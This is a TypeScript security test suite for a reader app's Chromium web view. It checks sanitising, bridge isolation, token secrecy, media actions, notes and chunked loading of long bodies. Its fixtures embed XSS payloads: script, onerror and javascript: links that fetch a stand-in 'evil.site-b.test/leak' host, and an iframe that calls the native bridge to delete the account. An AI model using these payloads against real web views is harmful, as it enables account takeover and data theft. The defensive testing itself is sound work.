// The reader's web view in real Chromium: the reader web app booted through the bridge, and an
// archived page that tries to run script, reach the bridge and read the token, in both the
// reader shell and the fallback document.
import { archiveDocument } from '../../src/items/item_document';
import {
  readerHandlers,
  registerReaderHandlers,
  type ReaderBridgeHost,
} from '../../src/reader/reader_bridge';
import {
  bootInjectionScript,
  readerBridgeScript,
  readerUserScripts,
} from '../../src/reader/reader_scripts';
import {
  fallbackBaseUrl,
  isReaderOwnDocument,
  readerAssetPath,
  ReaderViewGuard,
} from '../../src/reader/reader_view';
import type { WebViewController } from '../../src/platform/web_view';
import { chromiumSuite } from '../support/chromium_suite';
import { ChromiumWebView } from '../support/chromium_web_view';
import { PhoneBridgeWebView } from '../support/phone_bridge_web_view';
import { openReader, tap, until, type ReaderRun } from '../support/reader_harness';

// Each test opens at least one page in a real browser, which can exceed Jest's default of five
// seconds.
jest.setTimeout(60_000);

const itemId = '6f1e2d3c-4b5a-4968-8776-a5b4c3d2e1f0';
/**
 * A distinctive string, so finding it anywhere in the document or its globals can only mean that
 * the boot data leaked.
 */
const token = 'tok-SECRET-5d41402abc4b2a76';

const web = chromiumSuite({ resetSites: true });
const sites = web.sites;

interface Harness {
  view: ChromiumWebView;
  calls: { name: string; args: readonly unknown[] }[];
  posts: string[];
  opened: string[];
  ready: Promise<void>;
}

/**
 * Builds the web view, registers the handlers and only then loads a document, so calls made while
 * the page starts are already answered. The returned arrays are live: they keep filling as the
 * page acts.
 */
async function open(mode: 'shell' | 'fallback', body: string): Promise<Harness> {
  const calls: Harness['calls'] = [];
  const posts: string[] = [];
  const opened: string[] = [];
  // A placeholder until the promise executor on the next line replaces it. Executors run
  // synchronously, so the real resolver is in place before the host exists.
  let markReady = () => undefined as void;
  const ready = new Promise<void>((r) => (markReady = r));
  const host: ReaderBridgeHost = {
    itemId,
    isShown: () => true,
    isOwnDocument: (url) => isReaderOwnDocument(url, mode, itemId),
    onAuthRequired: async () => undefined,
    onReaderReady: () => markReady(),
    openBrowseUrl: async (url) => void opened.push(url),
    pushItem: () => undefined,
    setMeta: () => undefined,
    pop: () => true,
    itemDeleted: () => undefined,
    editNote: async () => 'a note',
    copyText: async () => undefined,
    api: async () => ({
      // Records each path that gets past the handler's own check. A notes load is answered with an
      // empty list and other paths with an empty object.
      postRaw: async (path) => {
        posts.push(path);
        return path.endsWith('/notes') ? { notes: [] } : {};
      },
    }),
    media: {
      openGallery: async () => undefined,
      download: async () => ({ ok: false, error: 'x' }),
    },
  };
  // One guard serves both callbacks below, so what it learns from a finished load can count in its
  // next navigation decision. It must be created for the same mode and item as the document.
  const guard = new ReaderViewGuard(mode, itemId);
  const view = await ChromiumWebView.create(web.browser, {
    userScripts: readerUserScripts,
    callbacks: {
      onNavigationRequest: (req) =>
        guard.navigation(req.url, req.isMainFrame) === 'allow' ? 'allow' : 'cancel',
      onLoadStop: (url) => void guard.loadStopped(url),
    },
  });
  const handlers = readerHandlers(host);
  registerReaderHandlers(
    {
      // Read at call time, not captured once, because the URL changes when the document loads. The
      // cast hides that only these two members exist; using another in `registerReaderHandlers`
      // would compile and then fail at run time.
      currentUrl: () => view.currentUrl(),
      addJavaScriptHandler: (name, h) =>
        view.addJavaScriptHandler(name, async (args) => {
          // Recorded before the real handler runs, so calls that the handler goes on to refuse are
          // seen by the tests as well.
          calls.push({ name, args });
          return h(args);
        }),
    } as Pick<WebViewController, 'currentUrl' | 'addJavaScriptHandler'> as WebViewController,
    host,
  );
  // This handler map is built just to count its names. The number has to agree with the length of
  // the page-side `capabilities` list, which a test below also expects to be 14.
  expect(Object.keys(handlers)).toHaveLength(14);
  if (mode === 'shell') {
    // The shell is loaded first and booted afterwards, since the boot script runs in the document
    // that is current. This is the one branch that hands the token to a page.
    await view.loadAsset(readerAssetPath);
    await view.evaluateJavascript(
      bootInjectionScript({
        apiOrigin: 'https://api.example.test',
        accessToken: token,
        itemId,
        detail: { item: { id: itemId, title: 'Hostile', type: 'webpage' }, html: body },
        lang: 'en_US',
      }),
    );
  } else {
    // The fallback is a complete document with the body already in it. No boot script runs, so
    // `ready` does not resolve in this mode and must not be awaited.
    await view.loadHtml(archiveDocument(body, true, 'Hostile'), fallbackBaseUrl(itemId));
  }
  return { view, calls, posts, opened, ready };
}

/**
 * Each element tries another route: a script, an error handler, a `javascript:` link, an inline
 * frame and a remote frame. The query differs for each (`?s`, `?e`, `?j`, `?f`, `?frame`), so a
 * logged request tells which route got through.
 */
const hostileBody = (leak: string) =>
  [
    '<p id="text">Archived text</p>',
    `<script>window.__pwned = 'script'; fetch(${JSON.stringify(leak)} + '?s');</script>`,
    `<img id="bad" src="https://missing.invalid/x.png" onerror="window.__pwned='onerror'; fetch('${leak}?e')">`,
    `<a id="js" href="javascript:window.__pwned='link';void fetch('${leak}?j')">click</a>`,
    `<iframe id="frame" srcdoc="<script>parent.pelmWebView.callHandler('pelmApiPost', JSON.stringify({path: '/api/me/delete-account', body: {}})); parent.__pwned='frame'; fetch('${leak}?f');</script>"></iframe>`,
    `<iframe id="frame2" src="${leak}?frame"></iframe>`,
  ].join('\n');

describe.each(['shell', 'fallback'] as const)('an archived page in the %s', (mode) => {
  it('runs no script, reaches no handler, sees no token and sends no request', async () => {
    const leak = sites.url('evil.site-b.test', '/leak');
    // The target really is served, so a request that escaped would appear in the site's log
    // instead of vanishing in a failed lookup.
    sites.page('evil.site-b.test', '/leak', '<script>parent.__pwned="frame2"</script>');
    const h = await open(mode, hostileBody(leak));
    try {
      if (mode === 'shell') await h.ready;
      await h.view.page.waitForSelector('#text');
      // Give the page's error events and frames their chance to run.
      await h.view.page.waitForFunction(() => document.readyState === 'complete');
      // Something that must not happen cannot be waited for, so the test allows a fixed 300 ms
      // before it looks, and again after the click.
      await h.view.page.evaluate('new Promise((r) => setTimeout(r, 300))');
      // The link may have lost its address or its element to the sanitiser, so a failed click is
      // acceptable. What counts is the state checked afterwards.
      await h.view.page
        .locator('#js')
        .click({ timeout: 2000 })
        .catch(() => undefined);
      await h.view.page.evaluate('new Promise((r) => setTimeout(r, 300))');

      expect(await h.view.evaluateJavascript('window.__pwned === undefined')).toBe(true);
      expect(sites.requests('evil.site-b.test')).toEqual([]);
      // Only the reader's own calls reached the app, and only its own API paths went out.
      const names = h.calls.map((c) => c.name);
      expect(names.every((n) => ['pelmReaderReady', 'pelmApiPost'].includes(n))).toBe(true);
      // The inline frame posts to `/api/me/delete-account`. Had that call reached the API, its
      // path would lack this prefix and fail here.
      expect(h.posts.every((p) => p.startsWith(`/api/item/${itemId}/notes`))).toBe(true);
      // `every` also passes on an empty list, so the fallback gets a stricter check: its document
      // has no reason to call any handler.
      if (mode === 'fallback') expect(names).toEqual([]);
      // The token is in no global and no attribute the document can read.
      const exposed = await h.view.evaluateJavascript(`(function(){
        var t=${JSON.stringify(token)};
        if (document.documentElement.outerHTML.indexOf(t) >= 0) return 'document';
        var names = Object.getOwnPropertyNames(window);
        for (var i = 0; i < names.length; i++) {
          try { var v = window[names[i]]; if (typeof v === 'string' && v.indexOf(t) >= 0) return names[i];
            if (v && typeof v === 'object' && JSON.stringify(v).indexOf(t) >= 0) return names[i]; } catch (e) {}
        }
        return '';
      })()`);
      // When the token is found, the script returns the place, either `document` or the name of a
      // global, so a failure says where to look. Globals that throw when read or serialised are
      // skipped.
      expect(exposed).toBe('');
      expect(h.opened).toEqual([]);
    } finally {
      await h.view.close();
    }
  });
});

describe('the reader shell', () => {
  it('shows the title, the sanitised body and lazily loaded images, and sends web links to the browser', async () => {
    // The image is a data URL, so it can load without any site being served for it.
    const png =
      'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
    const body = `<p id="p">Hello <a id="out" href="https://news.site-a.test/x">out</a></p><img id="img" data-pelm-src="${png}" data-item-id="${itemId}" data-item-type="image">`;
    const h = await open('shell', body);
    try {
      await h.ready;
      const page = h.view.page;
      expect(await page.textContent('#title')).toBe('Hostile');
      expect(await page.textContent('#p')).toBe('Hello out');
      // The body supplies only `data-pelm-src`. A `src` attribute appearing on the image shows
      // that the reader itself moved the address over.
      await page.waitForFunction(() => document.querySelector('#img')?.getAttribute('src'));
      await page.click('#out');
      // The click travels through the bridge asynchronously, so the result is polled for instead
      // of being read straight after the click.
      await until(() => h.opened.length > 0);
      expect(h.opened).toEqual(['https://news.site-a.test/x']);
      expect(h.posts).toContain(`/api/item/${itemId}/notes`);
    } finally {
      await h.view.close();
    }
  });
});

describe('the page-side bridge object', () => {
  it('normalises replies and leaves modified clicks alone', async () => {
    sites.page('news.site-a.test', '/', '<a id="l" href="https://news.site-a.test/next">n</a>');
    const opened: string[] = [];
    const view = await ChromiumWebView.create(web.browser, { userScripts: readerUserScripts });
    try {
      view.addJavaScriptHandler('pelmDownload', () => ({ ok: 'true' }));
      view.addJavaScriptHandler('pelmCopyText', () => false);
      view.addJavaScriptHandler('pelmEditNote', () => ({ ok: false }));
      view.addJavaScriptHandler('pelmOpenUrl', (args) => void opened.push(String(args[0])));
      await view.loadUrl(sites.url('news.site-a.test', '/'));
      const out = await view.callAsyncJavaScript(`
        const n = window.__pelmNative__;
        return [await n.download({ url: 'https://x.test/f' }), await n.copyText('t'), await n.editNote({}),
          n.capabilities.length, n.version];`);
      // Loose replies take a fixed shape. The string `'true'` counts as success and gains a blank
      // `taskId`, a bare `false` becomes `failed`, and a note sheet that answers `ok: false`
      // without a reason becomes `cancelled`.
      expect(out).toEqual({
        value: [
          { ok: true, taskId: '' },
          { ok: false, error: 'failed' },
          { ok: false, error: 'cancelled' },
          14,
          1,
        ],
        error: null,
      });
      // With Control held, the click must be left to the browser. If it were intercepted, `opened`
      // would hold two entries after the plain click instead of the single one expected.
      await view.page.click('#l', { modifiers: ['Control'] }).catch(() => undefined);
      await view.page.click('#l');
      await until(() => opened.length > 0);
      expect(opened).toEqual(['https://news.site-a.test/next']);
    } finally {
      await view.close();
    }
  });

  it('rejects every method with "bridge_unavailable" without the handler channel', async () => {
    sites.page('news.site-a.test', '/', '<p>x</p>');
    const view = await PhoneBridgeWebView.create(web.browser, {
      noChannel: true,
      userScripts: readerUserScripts,
    });
    try {
      await view.load(sites.url('news.site-a.test', '/'));
      await view.page.addScriptTag({ content: readerBridgeScript() });
      // Both outcomes become a string inside the page, so an unexpected answer shows up as
      // `answered` in the comparison.
      const out = await view.page.evaluate(
        `window.__pelmNative__.readerReady().then(() => 'answered', (e) => e.message)`,
      );
      expect(out).toBe('bridge_unavailable');
    } finally {
      await view.close();
    }
  });
});

describe('the reader web app on what the builder makes of an item', () => {
  const image = 'a1b2c3d4-0000-4000-8000-00000000000a';
  const doc = 'a1b2c3d4-0000-4000-8000-00000000000b';
  // `fields` is spread last, so a test can override the type or title or add a `mime_type` while
  // the rest stays a normal web page item.
  const page = (content: string, fields: Record<string, unknown> = {}) => ({
    id: itemId,
    type: 'webpage',
    title: 'A page with files',
    source_url: 'https://news.site-a.test/story',
    content,
    metadata: {},
    ...fields,
  });
  // As the service answers: any variant of a file that is not a video is the file itself.
  const files = (id: string) => {
    if (id === image) {
      return {
        url: sites.url('files.site-a.test', '/objects/flood.jpg?sig=1'),
        mime_type: 'image/jpeg',
        width: 40,
        height: 30,
      };
    }
    if (id === doc) {
      return {
        url: sites.url('files.site-a.test', '/objects/report.pdf?sig=2'),
        mime_type: 'application/pdf',
      };
    }
    if (id === itemId) {
      return { url: sites.url('files.site-a.test', '/objects/own?sig=3'), mime_type: 'audio/mpeg' };
    }
    // An id that is not one of the three has no file, so a wrong id passed by the builder would
    // show up as a missing address.
    return null;
  };

  it('runs its own media actions before the link interceptor, with each file type and name', async () => {
    // Storage labels the image `image/png` while the file record says `image/jpeg`. The slide is
    // expected to carry `image/jpeg`, which shows that the record decides.
    sites.route('files.site-a.test', '/objects/flood.jpg', {
      headers: { 'content-type': 'image/png' },
      body: Buffer.alloc(0),
    });
    const run = await openReader(web.browser, {
      mode: 'shell',
      item: page(
        `<p><a href="https://news.site-a.test/big"><img src="item://${image}" alt="The flood"></a></p>` +
          `<p><a href="item://${doc}">Download file</a></p>` +
          '<p><a id="plain" href="https://news.site-a.test/plain">plain</a></p>',
      ),
      files,
    });
    try {
      await run.ready;
      // This image sits inside a link to `/big`. The tap must open the gallery and not follow the
      // link, which is why the order of the two click handlers matters.
      await tap(run, 'img[data-item-type="image"]');
      await until(() => run.gallery.length > 0, 'the gallery request');
      expect(run.gallery[0]).toMatchObject({
        index: 0,
        itemId: image,
        slides: [
          {
            itemId: image,
            kind: 'image',
            src: sites.url('files.site-a.test', '/objects/flood.jpg?sig=1'),
            title: 'flood.jpg',
            mime: 'image/jpeg',
          },
        ],
      });
      await tap(run, 'a[data-item-type="document"]');
      await until(() => run.downloads.length > 0, 'the export');
      // The name is the file's, not the link's label; the type is the file record's.
      expect(run.downloads).toEqual([
        {
          url: sites.url('files.site-a.test', '/objects/report.pdf?sig=2'),
          filename: 'report.pdf',
          mime: 'application/pdf',
          kind: 'file',
        },
      ]);
      await tap(run, '#plain');
      await until(() => run.opened.length > 0, 'the plain link');
      // The exact comparison also covers the two earlier taps: had the image or the document link
      // reached the interceptor, `opened` would hold more than this entry.
      expect(run.opened).toEqual([{ url: 'https://news.site-a.test/plain', via: 'interceptor' }]);
    } finally {
      await run.close();
    }
    // An item that is a file of its own is named by its title; its address names nothing.
    const own = await openReader(web.browser, {
      mode: 'shell',
      item: page('', { type: 'file', title: 'Annual report', mime_type: 'application/pdf' }),
      files: () => ({
        url: sites.url('files.site-a.test', '/k/8f3a9c?sig=4'),
        mime_type: 'application/pdf',
      }),
    });
    try {
      await own.ready;
      await tap(own, 'a[data-item-type="document"]');
      await until(() => own.downloads.length > 0, 'the export');
      // The title is used as it stands, with no extension added; the type travels separately in
      // `mime`.
      expect(own.downloads).toEqual([
        {
          url: sites.url('files.site-a.test', '/k/8f3a9c?sig=4'),
          filename: 'Annual report',
          mime: 'application/pdf',
          kind: 'file',
        },
      ]);
    } finally {
      await own.close();
    }
  });

  it("gives an audio item's player the height of its controls, and a note's first line once", async () => {
    const audio = await openReader(web.browser, {
      mode: 'shell',
      item: page('', { type: 'audio', title: 'Voice memo', mime_type: 'audio/mpeg' }),
      files,
    });
    try {
      await audio.ready;
      const box = await audio.view.page.locator('audio[data-item-type="audio"]').boundingBox();
      // The bounds are loose because browsers size their controls differently. They catch a player
      // that has collapsed to almost nothing.
      expect(box!.height).toBeGreaterThanOrEqual(30);
      expect(box!.width).toBeGreaterThan(200);
    } finally {
      await audio.close();
    }
    const note = await openReader(web.browser, {
      mode: 'shell',
      item: page('Shopping list\nmilk and bread', { type: 'text', title: 'Shopping list' }),
    });
    try {
      await note.ready;
      const text = await note.view.page.locator('main').innerText();
      // Splitting gives one part more than there are occurrences, so two parts mean the text
      // appears once. Here the title equals the first line of the content, which could otherwise
      // be shown twice.
      expect(text.split('Shopping list')).toHaveLength(2);
      expect(text).toContain('milk and bread');
    } finally {
      await note.close();
    }
  });
});

describe('notes in the reader web app', () => {
  const item = {
    id: itemId,
    type: 'webpage',
    title: 'Notes page',
    source_url: '',
    content: '<p>Some passage worth a note.</p>',
    metadata: {},
  };

  it('shows a note whose save failed as not saved, keeps it, and saves it on Retry', async () => {
    const run = await openReader(web.browser, {
      mode: 'shell',
      item,
      notes: [{ quote: '', text: 'Earlier note' }],
      refuseSaves: 1,
      editNote: () => 'First note',
    });
    try {
      await run.ready;
      const p = run.view.page;
      await p.locator('.note-text', { hasText: 'Earlier note' }).waitFor();
      // Boots that come again (a late load report, a new sign-in) load nothing again.
      await run.view.evaluateJavascript(
        `window.__pelmApplyReaderBoot(window.__PELM_READER_BOOT__)`,
      );
      await run.driver.injectBoot(false);
      await tap(run, '#add-note');
      await p.locator('.note-status', { hasText: 'Not saved' }).waitFor();
      await expect(p.locator('.note-text').allInnerTexts()).resolves.toEqual([
        'Earlier note',
        'First note',
      ]);
      // The service still holds just the earlier note while the page shows both, so the unsaved
      // one lives in the page until Retry.
      expect(run.notes()).toEqual([{ quote: '', text: 'Earlier note' }]);
      // Loads end in `/notes` and saves in `/notes/save`, so this counts loads alone. One load
      // means that the two repeated boots did not fetch again.
      expect(run.posts.filter((x) => x.endsWith('/notes'))).toHaveLength(1);

      await tap(run, '.note-retry');
      await until(() => run.notes().length === 2, 'the saved note');
      expect(run.notes()).toEqual([
        { quote: '', text: 'Earlier note' },
        { quote: '', text: 'First note' },
      ]);
      await p.locator('.note-status').waitFor({ state: 'detached' });
    } finally {
      await run.close();
    }
  });

  it('never saves over notes it could not load', async () => {
    const run = await openReader(web.browser, {
      mode: 'shell',
      item,
      notes: [{ quote: '', text: 'Earlier note' }],
      refuseLoads: 1,
      editNote: () => 'Written meanwhile',
    });
    try {
      await run.ready;
      await run.view.page.getByText('Notes could not be loaded').waitFor();
      await tap(run, '#add-note');
      // Just the first load is refused. A save made from the page's own list would leave one note
      // and this wait would run out; two notes mean the stored ones were fetched and kept.
      await until(() => run.notes().length === 2, 'the saved notes');
      expect(run.notes()).toEqual([
        { quote: '', text: 'Earlier note' },
        { quote: '', text: 'Written meanwhile' },
      ]);
    } finally {
      await run.close();
    }
  });

  it('reaches a note by keyboard and opens it for editing with Enter', async () => {
    const run = await openReader(web.browser, {
      mode: 'shell',
      item,
      notes: [{ quote: 'A quote', text: 'Earlier note' }],
    });
    try {
      await run.ready;
      const p = run.view.page;
      await p.locator('.note-text').waitFor();
      const focused = () => p.evaluate(() => document.activeElement?.className ?? '');
      // How many elements take focus before the note is not fixed, so Tab is pressed until the
      // note has it. The limit of ten ends the loop if the note cannot be reached.
      for (let i = 0; i < 10 && (await focused()) !== 'note'; i++) await p.keyboard.press('Tab');
      expect(await focused()).toBe('note');
      await p.keyboard.press('Enter');
      await until(() => run.edits.length > 0, 'the note sheet');
      expect(run.edits).toEqual([{ draft: 'Earlier note', isEdit: true, quote: 'A quote' }]);
    } finally {
      await run.close();
    }
  });
});

describe('a long body in the reader web app', () => {
  // Fragments that are easy to break when HTML is cut into pieces: misnested and unclosed tags,
  // table parts, SVG, preformatted line breaks and a surrogate pair. The input named `firstChild`
  // hides the form's own property of that name from code that walks the tree.
  const units = [
    '<p>Plain <b>bold <i>both</b> after</i> tail</p>',
    '<div class="w"><section><h2>Head</h2><ul><li>one<li>two<ol><li>deep</ol></ul></section></div>',
    '<table><tr><td>a<td>b</tr><tr><th>c</table>',
    '<svg viewBox="0 0 10 10"><g><path d="M0 0L10 10"/><circle r="2"/></g></svg>',
    '<pre>line 1\n  line 2 &amp; more\n</pre>',
    '<p>é and 😀 and <a href="https://x.test/a">link</a> and <a href="javascript:alert(1)">bad</a></p>',
    '<form><input name="firstChild"><p>in a form</p></form><img src="https://x.test/i.png" onerror="alert(1)">',
    '<script>window.__pwned=1</script><style>p{}</style><p onclick="x()">handler</p><div id="notes-list">x</div>',
    '<blockquote><p>q<p>r</blockquote><dl><dt>t<dd>d</dl>',
  ];
  // One `article` wraps everything, so splitting at top-level elements alone would yield a single
  // piece. The filler varies from 0 to 499 characters (37 at `i` = 1, 18 at `i` = 14), which
  // shifts where the cuts fall. The result can run past `size`, as the length is checked before
  // each addition.
  const longBody = (size: number) => {
    let html = '<article id="wrap">';
    for (let i = 0; html.length < size; i++)
      html += units[i % units.length] + 'x'.repeat((i * 37) % 500);
    return `${html}</article>`;
  };
  /** The body as it stands once it stops growing, and the same HTML sanitised in one piece. */
  const wholeBody = (run: ReaderRun, html: string) =>
    run.view.page.evaluate(async (h) => {
      const body = document.getElementById('body')!;
      let last = -1;
      // The body counts as finished once its length has stayed the same for 100 ms, so pieces have
      // to follow each other faster than that. Starting from -1 forces at least one wait.
      while (body.innerHTML.length !== last) {
        last = body.innerHTML.length;
        await new Promise((r) => setTimeout(r, 100));
      }
      const purify = (window as unknown as { DOMPurify: { sanitize: (s: string) => Node } })
        .DOMPurify;
      const once = document.createElement('div');
      once.appendChild(purify.sanitize(h));
      return { got: body.innerHTML, want: once.innerHTML };
    }, html);

  it('shows its first piece at once and ends with the whole body, sanitised as in one piece', async () => {
    const html = longBody(700_000);
    const run = await openReader(web.browser, {
      mode: 'shell',
      item: { id: itemId, type: 'webpage', title: 'Long', content: '<p>short</p>', metadata: {} },
    });
    try {
      await run.ready;
      const p = run.view.page;
      // Applying the boot and measuring happen in one synchronous function, so the length is that
      // of the piece inserted before the call returned. The function runs in the page and cannot
      // see this file's `itemId`, hence the literal.
      const first = (await p.evaluate((h) => {
        (
          window as unknown as { __pelmApplyReaderBoot: (b: unknown) => void }
        ).__pelmApplyReaderBoot({
          itemId: '6f1e2d3c-4b5a-4968-8776-a5b4c3d2e1f0',
          detail: { item: { type: 'webpage', title: 'Long' }, html: h },
        });
        return document.getElementById('body')!.innerHTML.length;
      }, html)) as number;
      const whole = await wholeBody(run, html);
      expect(first).toBeGreaterThan(1000);
      expect(first).toBeLessThan(whole.want.length / 4);
      // Both sides are serialised by the browser from its own tree, so they differ only if cutting
      // or joining the pieces changed the structure.
      expect(whole.got).toBe(whole.want);
      expect(
        await p.evaluate(() => (window as unknown as { __pwned?: number }).__pwned),
      ).toBeUndefined();
    } finally {
      await run.close();
    }
  });

  it('arrives from the page in parts, each sent once, and ends the same', async () => {
    const html = longBody(2_300_000);
    const run = await openReader(web.browser, {
      mode: 'shell',
      item: { id: itemId, type: 'webpage', title: 'Long', content: html, metadata: {} },
    });
    try {
      await run.ready;
      const whole = await wholeBody(run, html);
      expect(whole.got).toBe(whole.want);
      // The boot carried only the beginning.
      const boot = (await run.view.evaluateJavascript(
        'window.__PELM_READER_BOOT__.detail.html.length',
      )) as number;
      // The item has over 2.3 million characters, so a boot below 40,000 means that nearly all of
      // the body came afterwards.
      expect(boot).toBeLessThan(40_000);
    } finally {
      await run.close();
    }
  });
});
